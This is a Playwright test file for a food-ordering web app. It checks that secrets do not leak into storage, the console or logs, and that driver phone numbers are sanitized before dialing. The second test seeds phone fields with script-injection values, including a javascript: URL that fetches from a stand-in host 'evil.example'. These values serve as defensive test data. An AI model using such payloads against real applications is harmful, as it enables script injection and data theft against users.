import type { Page } from '@playwright/test';

import { demoAccount } from '../dev-backend/seed';
import { acceptConsent, expect, openSignedIn, shown, test, type Backend } from './fixtures';
import { CUSTOMER_PATH, ORDERS, orderCard, openOrdersFromBell, openProfile, profileForm } from './pages/account';
import { watchPage } from './pages/faults';
import { ORDER_PATH, regainPosition } from './pages/ordering';
import { alertDialog, answerAlert, text, waitForGateLifted } from './pages/shell';

/** The keys the app owns in browser storage; nothing else may be written there. */
const APP_KEYS = ['user', '@melvo_app_language', 'data_usage_consent_v1', 'hidden_refused_commands'];

const RESET_PASSWORD = 'reset-Pass-7Q2';
const PROFILE_PASSWORD = 'profile-Pass-9Z4';

async function storage(page: Page): Promise<Record<string, string>> {
  return page.evaluate(() => {
    const all: Record<string, string> = {};
    for (let i = 0; i < localStorage.length; i += 1) {
      const key = localStorage.key(i);
      if (key !== null) all[key] = localStorage.getItem(key) ?? '';
    }
    return all;
  });
}

/** Every place a secret could be left, as text, with where it was found. */
type Trace = { storage: string[]; console: string[]; urls: string[] };

function findings(trace: Trace, secrets: readonly string[]) {
  const hits: string[] = [];
  for (const [where, lines] of Object.entries(trace)) {
    for (const line of lines) for (const secret of secrets) if (line.includes(secret)) hits.push(`${where}: ${line}`);
  }
  return hits;
}

test('no password or reset code stays in storage, the console, the addresses asked or the stand-in log', async ({
  page,
  appUrl,
  backend,
}) => {
  test.setTimeout(60_000);
  const watch = watchPage(page);
  const urls: string[] = [];
  page.on('request', (request) => urls.push(request.url()));
  const stored: string[] = [];
  const snapshot = async () => {
    const all = await storage(page);
    for (const key of Object.keys(all)) expect(APP_KEYS, `stored key ${key}`).toContain(key);
    stored.push(...Object.entries(all).map(([key, value]) => `${key}=${value}`));
    // The app keeps nothing elsewhere either.
    stored.push(...(await page.evaluate(() => [JSON.stringify({ ...sessionStorage }), document.cookie])));
  };
  await backend.control('POST', 'patch', { table: 'settings', set: { popup_actif: 0 } });

  // First start: the consent, then a password reset by e-mailed code.
  await page.goto(appUrl);
  await acceptConsent(page);
  await expect(page).toHaveURL(/\/login$/);
  await shown(page, 'login-forgot').click();
  await page.getByTestId('reset-email').fill(demoAccount.email);
  await page.getByTestId('reset-send').click();
  await page.getByTestId('alert-button-0').click();
  const code = await backend.resetCode(demoAccount.email);
  await page.getByTestId('reset-code').fill(code);
  await page.getByTestId('reset-verify').click();
  await page.getByTestId('reset-password').fill(RESET_PASSWORD);
  await page.getByTestId('reset-confirm').fill(RESET_PASSWORD);
  await page.getByTestId('reset-change').click();
  await page.getByTestId('alert-button-0').click();
  await expect(page).toHaveURL(/\/login$/);
  await snapshot();

  // Sign-in through the form, "remember me" ticked.
  await shown(page, 'login-identifier').fill(demoAccount.email);
  await shown(page, 'login-password').fill(RESET_PASSWORD);
  await shown(page, 'login-remember').click();
  await shown(page, 'login-submit').click();
  await expect(page).toHaveURL(/\/home$/);
  await page.getByTestId('alert-button-0').click();
  await waitForGateLifted(page);
  await snapshot();

  // The language goes to storage too.
  await shown(page, 'lang-ar').click();
  await shown(page, 'lang-fr').click();

  // A profile save with a new password.
  await openProfile(page);
  const form = profileForm(page);
  await form.password.fill(PROFILE_PASSWORD);
  await form.save.click();
  await expect(alertDialog(page).message).toHaveText(text('profile.saved'));
  await answerAlert(page, text('alert.ok'));
  await expect(form.password).toHaveValue('');
  await snapshot();

  // An order.
  await shown(page, 'screenHeader-back').click();
  await page.getByTestId('home-resto-1').click();
  await page.getByTestId('platCard-add-101').click();
  await shown(page, 'resto-cart').click();
  await shown(page, 'cart-checkout').click();
  const placed = page.waitForResponse((r) => r.url().includes(ORDER_PATH) && r.request().method() === 'POST');
  await shown(page, 'checkout-placeOrder').click();
  await placed;
  await expect(shown(page, 'confirm-card')).toBeVisible();
  await snapshot();
  // A placed order takes the point away: the gate asks for a new one.
  await regainPosition(page);

  // A hidden refused order, the last key the app owns.
  await shown(page, 'confirm-track').click();
  await expect(orderCard(page, ORDERS.refused).card).toBeVisible();
  await orderCard(page, ORDERS.refused).remove.click();
  await expect(orderCard(page, ORDERS.refused).card).toHaveCount(0);
  await snapshot();

  // Sign-out.
  await shown(page, 'screenHeader-back').click();
  await openProfile(page);
  await form.logout.click();
  await answerAlert(page, text('profile.logout'));
  await expect(page).toHaveURL(/\/login$/);
  await snapshot();
  expect(await storage(page)).not.toHaveProperty('user');

  // The new password is the one that holds now (the save did reach the stand-in).
  await shown(page, 'login-identifier').fill(demoAccount.email);
  await shown(page, 'login-password').fill(PROFILE_PASSWORD);
  await shown(page, 'login-submit').click();
  await expect(page).toHaveURL(/\/home$/);
  await page.getByTestId('alert-button-0').click();
  await snapshot();

  const log = await backend.requests();
  const update = log.find((r) => r.path === CUSTOMER_PATH && r.method === 'PUT');
  // Sent, and masked by the stand-in's log.
  expect(update?.body).toMatchObject({ password: '***' });
  const trace: Trace = {
    storage: stored,
    console: watch.console,
    urls: [...urls, ...log.map((entry) => JSON.stringify(entry))],
  };
  expect(findings(trace, [demoAccount.password, RESET_PASSWORD, PROFILE_PASSWORD, code])).toEqual([]);
  expect(watch.errors).toEqual([]);
});

/**
 * Records every address the page would open instead of leaving for it. On the web,
 * Linking.openURL builds the address with `new URL(…)`, then assigns a "tel:" one to
 * window.location and hands any other to window.open. A "tel:" address is recorded and turned
 * into a no-op for the window.open stub: a real dialer hand-off leaves the page unable to take a
 * second one.
 */
async function recordOpenedAddresses(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __opened: string[]; URL: typeof URL };
    const NOT_OPENED = 'about:blank#recorded';
    w.__opened = [];
    const NativeURL = w.URL;
    class RecordingURL extends NativeURL {
      toString(): string {
        const href = super.toString();
        if (/^https?:/.test(href)) return href;
        w.__opened.push(href);
        return NOT_OPENED;
      }
    }
    w.URL = RecordingURL;
    window.open = ((address?: string | URL) => {
      if (String(address) !== NOT_OPENED) w.__opened.push(`window.open ${String(address)}`);
      return null;
    }) as typeof window.open;
  });
}

async function openedAfter(page: Page, tap: () => Promise<void>): Promise<string[]> {
  await page.evaluate(() => {
    (window as unknown as { __opened: string[] }).__opened = [];
  });
  await tap();
  await page.waitForTimeout(300);
  return page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
}

async function patchOrder(backend: Backend, id: number, set: Record<string, unknown>): Promise<void> {
  await backend.control('POST', 'patch', { table: 'orders', id, set });
}

test("a driver phone with other characters or another scheme dials only a tel: address of digits and +", async ({
  page,
  appUrl,
  backend,
}) => {
  const watch = watchPage(page);
  await backend.control('POST', 'patch', { table: 'settings', set: { popup_actif: 0 } });
  // The profile's phone wins over the order's copy; the other order has only its copy.
  await backend.control('POST', 'patch', { table: 'livreurs', id: 1, set: { tel: 'sms:+213 550-12#34*56?body=x' } });
  await patchOrder(backend, ORDERS.ratedDelivered, { livreur_id: 1, tel_livreur: 'javascript:alert(1)' });
  // A driver the stand-in does not know: the card falls back on the order's copy.
  await patchOrder(backend, ORDERS.unratedDelivered, {
    livreur_id: 99,
    nom_livreur: '',
    tel_livreur: "javascript:fetch('//evil.example')//0661 22 33 44",
  });
  // A phone with no digit at all opens nothing.
  await backend.control('POST', 'order-status', { id_commande: ORDERS.preparing, status: 'livree' });
  await patchOrder(backend, ORDERS.preparing, { livreur_id: 98, nom_livreur: 'Nadir', tel_livreur: 'appelez-moi' });
  await recordOpenedAddresses(page);
  await openSignedIn(page, appUrl);
  await waitForGateLifted(page);
  await openOrdersFromBell(page);

  const cases = [
    { order: ORDERS.unratedDelivered, expected: 'tel:0661223344' },
    { order: ORDERS.ratedDelivered, expected: 'tel:+213550123456' },
    { order: ORDERS.preparing, expected: null },
  ];
  for (const { order, expected } of cases) {
    const button = orderCard(page, order).tel;
    await expect(button).toBeVisible();
    const opened = await openedAfter(page, () => button.click());
    expect(opened, `order ${order}`).toEqual(expected === null ? [] : [expected]);
  }
  // The page is still the app.
  await expect(page).toHaveURL(/\/home$/);
  await expect(orderCard(page, ORDERS.ratedDelivered).card).toBeVisible();
  expect(watch.errors).toEqual([]);
});
